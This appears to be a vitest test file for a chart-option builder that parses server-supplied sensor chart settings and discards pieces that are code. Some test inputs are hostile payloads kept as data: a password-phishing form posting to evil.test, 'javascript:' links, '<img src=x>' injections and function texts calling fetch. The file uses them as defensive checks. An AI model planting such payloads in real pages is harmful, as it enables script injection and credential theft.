/*
 * Checks how a sensor-history answer becomes the chart's option: `GraphicsModel.fromJson` throws
 * on a malformed answer, and `assembleChartOption` parses the text pieces, keeps the listed keys
 * and adds its fixed settings. The cases override a few fields of the shared fixture through
 * `model` and compare parts of the resulting option. Where a piece is refused, they check what
 * stands in its place, or that its key is gone. Cases that make a piece drop silence the console
 * first.
 */
import { describe, expect, it, vi } from 'vitest';
import { recentLogLines } from '../../../../platform/log';
import { graphsJson } from '../graphics_test_data';
import {
  assembleChartOption,
  legendTemplate,
  legendWithSelection,
  optionLogText,
  parseTooltipEntries,
} from './chart_option';
import { GraphicsModel, ValueItem } from './graphics_model';

const model = (fields: Record<string, unknown> = {}) => GraphicsModel.fromJson(graphsJson(fields));
/**
 * The prefix picks out whole pieces that were refused. Lines about single keys begin "Chart piece
 * keys dropped" and do not match.
 */
const dropped = () => recentLogLines().filter((l) => l.line.startsWith('Chart piece dropped'));

describe('GraphicsModel', () => {
  it.each(['grid', 'title', 'legend', 'xaxis', 'yaxis', 'tooltip', 'series', 'sensors'])(
    'fails without %s or with another kind',
    (key) => {
      // Undefined overwrites the fixture's value, so it acts as a missing entry; 5 is neither a
      // text, a map nor a list, so it is the wrong kind for every key above.
      expect(() => model({ [key]: undefined })).toThrow();
      expect(() => model({ [key]: 5 })).toThrow();
    },
  );

  it('lists the sensors as value items and writes only "g"', () => {
    const m = model();
    // `n` becomes the label and `i` the value, in the order sent. The fixture has three series but
    // two sensor entries, so this list does not line up with the series by position.
    expect(m.toList()).toEqual([new ValueItem('Velocidad', '30'), new ValueItem('Temperatura', '6')]);
    expect(String(m.toList()[0])).toBe('ValueItem(label: Velocidad, value: 30)');
    expect(m.toJson()).toEqual({ g: '' });
  });
});

describe('assembleChartOption', () => {
  it('writes the entries in order with the fixed constants', () => {
    const chart = assembleChartOption(model(), 1, '');
    const option = chart?.option ?? {};
    // Text keys come back in insertion order, so this pins the order of the literal in
    // `assembleChartOption`. `grid` is listed because the fixture's grid parses; a refused one
    // leaves no key.
    expect(Object.keys(option)).toEqual([
      'backgroundColor',
      'sensors',
      'grid',
      'legend',
      'title',
      'xAxis',
      'yAxis',
      'tooltip',
      'series',
      'dataZoom',
    ]);
    // Keys left out here are not compared: the tooltip and the legend have checks of their own.
    // The series come through unchanged because each key the fixture gives them is on the list of
    // kept keys.
    expect(option).toMatchObject({
      backgroundColor: 'white',
      sensors: graphsJson().sensors,
      grid: { left: '3%', right: '4%', containLabel: true },
      title: { text: 'Historial' },
      xAxis: {
        type: 'category',
        data: ['10:00', '10:05', '10:10'],
        axisLabel: { rotate: 60, hideOverlap: true },
      },
      yAxis: { type: 'value' },
      series: graphsJson().series,
      dataZoom: [{ type: 'inside', throttle: 50 }],
    });
    // The server's text holds just `axisPointer`. It is wrapped in braces, parsed and spread over
    // the defaults, so `trigger` stays 'axis'. `showTitle` and `confine` are texts, not booleans.
    expect(option.tooltip).toEqual({
      show: true,
      orient: 'vertical',
      showTitle: 'true',
      confine: 'true',
      textStyle: { fontSize: 10 },
      trigger: 'axis',
      axisPointer: { type: 'cross' },
    });
  });

  it('preselects exactly the tapped sensor, hides the legend and keeps a template formatter', () => {
    const chart = assembleChartOption(model(), 2, '');
    // With no saved selection, index 2 picks the third legend name, Temperatura. The formatter
    // arrives with quotes inside its text, and parsing takes them off.
    expect(chart?.option.legend).toEqual({
      data: ['Velocidad', 'Ignición', 'Temperatura'],
      selected: { Velocidad: false, Ignición: false, Temperatura: true },
      show: false,
      formatter: '{name}',
    });
  });

  it('applies a saved selection to every later answer', () => {
    const first = assembleChartOption(model(), 0, '');
    // Positions 1 and 2 replace the preselected sensor instead of adding to it:
    // `legendWithSelection` sets every name to false first, so Velocidad, chosen by index 0, ends
    // up unselected.
    const saved = JSON.stringify(legendWithSelection(first!.legend, [1, 2]));
    const later = assembleChartOption(model({ xaxis: { data: ['x'] } }), 0, saved);
    expect((later?.option.legend as { selected: unknown }).selected).toEqual({
      Velocidad: false,
      Ignición: true,
      Temperatura: true,
    });
    // Once a saved text exists the fresh legend is built without a sensor index, so nothing is
    // selected in it; the saved choice shows up in the option's legend alone.
    expect(later?.legend.selected).toEqual({ Velocidad: false, Ignición: false, Temperatura: false });
  });

  it('gives nothing to draw for an empty series list', () => {
    expect(assembleChartOption(model({ series: [] }), 0, '')).toBeNull();
  });

  // The two function texts fail to parse, while '42' parses as a number and is refused afterwards
  // for not being an object. A refused grid is left out, whereas a refused y axis is replaced by a
  // value axis.
  it.each<[string, Record<string, unknown>, string, unknown]>([
    ['grid', { grid: '(function(){ window.x = 1; return {left: 0} })()' }, 'grid', undefined],
    // The series need a y axis: without one the chart cannot be drawn at all.
    [
      'yaxis',
      { yaxis: "{type: 'value', axisLabel: {formatter: function (v) { return v }}}" },
      'yAxis',
      { type: 'value' },
    ],
    ['yaxis', { yaxis: '42' }, 'yAxis', { type: 'value' }],
  ])('never runs a server %s piece that is code: it is dropped and logged', (piece, fields, key, instead) => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    const chart = assembleChartOption(model(fields), 0, '');
    expect(chart?.option[key]).toEqual(instead);
    expect(chart?.option).toHaveProperty('series');
    // Exactly one line per refused piece: a parse failure is logged where it happens and returns
    // null, which the later kind checks pass over without logging again.
    expect(dropped().map((l) => l.line)).toEqual([expect.stringContaining(`(${piece})`)]);
  });

  it('drops tooltip entries that are code and keeps its own', () => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    // Null means refused, while the empty text below gives an empty object. `assembleChartOption`
    // adds nothing in either case, so its own tooltip entries remain.
    expect(parseTooltipEntries("formatter: function (p) { return fetch('x') }")).toBeNull();
    const chart = assembleChartOption(model({ tooltip: 'formatter: (p) => p' }), 0, '');
    expect(chart?.option.tooltip).toEqual(expect.objectContaining({ trigger: 'axis' }));
    expect(chart?.option.tooltip).not.toHaveProperty('formatter');
    expect(parseTooltipEntries('')).toEqual({});
  });

  it.each([
    ["'{name} km/h'", '{name} km/h'],
    ['"{name}"', '{name}'],
    ['function (name) { return name; }', null],
    ['(name) => name', null],
    ['', null],
    [7, null],
  ])('keeps the legend formatter %j only as a template: %j', (formatter, kept) => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    // Just a quoted string survives parsing: "'{name} km/h'" loses its outer quotes, and the
    // function texts do not parse. The empty text and 7 are turned away before any parsing.
    expect(legendTemplate(formatter)).toBe(kept);
    const legend = assembleChartOption(model({ legend: { data: ['Velocidad'], formatter } }), 0, '')?.option
      .legend as Record<string, unknown>;
    // A refused formatter leaves no key at all, not a null one. The raw text is also deleted
    // before the legend is turned into JSON, so a saved selection cannot bring it back.
    if (kept === null) expect(legend).not.toHaveProperty('formatter');
    else expect(legend.formatter).toBe(kept);
  });

  // Each case gives the fields to override, a function that picks the part of the option to
  // compare, and the exact value expected. In the tooltip case `trigger: 'item'` replaces the
  // default 'axis', which shows that listed keys still get through while the others go.
  it.each<[string, Record<string, unknown>, (option: Record<string, unknown>) => unknown, unknown]>([
    [
      'a tooltip formatter the chart would write as HTML, and what pins it over the page',
      {
        tooltip:
          'trigger: \'item\', formatter: \'<form action="http://evil.test"><input type="password"></form>\', ' +
          "valueFormatter: '<b>x</b>', enterable: true, alwaysShowContent: true, className: 'x', " +
          "extraCssText: 'position: fixed; inset: 0', renderMode: 'html', appendToBody: true",
      },
      (o) => o.tooltip,
      {
        show: true,
        orient: 'vertical',
        showTitle: 'true',
        confine: 'true',
        textStyle: { fontSize: 10 },
        trigger: 'item',
      },
    ],
    [
      'tooltips of a series and of its points',
      {
        series: [
          {
            name: 'A',
            type: 'line',
            tooltip: { formatter: '<img src=x>' },
            data: [1, { value: 2, tooltip: { formatter: '<img src=x>' } }],
          },
        ],
      },
      (o) => o.series,
      [{ name: 'A', type: 'line', data: [1, { value: 2 }] }],
    ],
    [
      'a title link and a legend tooltip',
      {
        title: { text: 'Historial', link: 'javascript:alert(1)', sublink: 'http://evil.test' },
        legend: { data: ['Velocidad'], tooltip: { show: true, formatter: '<img src=x>' } },
      },
      (o) => [o.title, o.legend],
      [{ text: 'Historial' }, { data: ['Velocidad'], selected: { Velocidad: true }, show: false }],
    ],
  ])('keeps only the keys the chart takes from each piece: %s', (_case, fields, pick, kept) => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    // Deep equality makes a leftover key fail the case, nested ones included: `withoutTooltips`
    // walks into the points, so the second one comes out as `{ value: 2 }` and the plain 1 stays
    // as it is.
    expect(pick(assembleChartOption(model(fields), 0, '')!.option)).toEqual(kept);
  });

  // An empty list leaves no axis, so the value axis steps in, but an axis with an unknown type
  // loses just the type and keeps `min: 0`. Among the series, 'pie' and the one without a type are
  // left out and 'bar' stays.
  it.each<[string, Record<string, unknown>, (option: Record<string, unknown>) => unknown, unknown]>([
    ['an empty list of y axes', { yaxis: '[]' }, (o) => o.yAxis, { type: 'value' }],
    ['an axis type the chart has not', { yaxis: "{type: 'foo', min: 0}" }, (o) => o.yAxis, { min: 0 }],
    [
      'two y axes, kept as a list',
      { yaxis: "[{type: 'value'}, {type: 'value', position: 'right'}]" },
      (o) => o.yAxis,
      [{ type: 'value' }, { type: 'value', position: 'right' }],
    ],
    [
      'an x axis of a type the chart has not',
      { xaxis: { type: 'foo', data: ['x'] } },
      (o) => o.xAxis,
      { data: ['x'], axisLabel: { rotate: 60, hideOverlap: true } },
    ],
    [
      'series of kinds the chart does not draw',
      {
        series: [
          { name: 'A', type: 'pie', data: [1] },
          { name: 'B', type: 'bar', data: [2] },
          { name: 'C', data: [3] },
        ],
      },
      (o) => o.series,
      [{ name: 'B', type: 'bar', data: [2] }],
    ],
  ])('leaves the chart something it can draw: %s', (_case, fields, pick, drawn) => {
    vi.spyOn(console, 'log').mockImplementation(() => {});
    // The result is not null here because the series list is counted before series of unknown
    // kinds are filtered out, and each case sends at least one.
    expect(pick(assembleChartOption(model(fields), 0, '')!.option)).toEqual(drawn);
  });

  it('logs the option with its point data counted', () => {
    // More than 20 values are replaced by their count, so 100 points become one short text and the
    // two axis values stay. The rule goes by the key name `data`, wherever it occurs in the
    // option.
    const option = { series: [{ data: Array.from({ length: 100 }, (_, i) => i) }], xAxis: { data: [1, 2] } };
    expect(optionLogText(option)).toBe('{"series":[{"data":"[100 values]"}],"xAxis":{"data":[1,2]}}');
  });
});
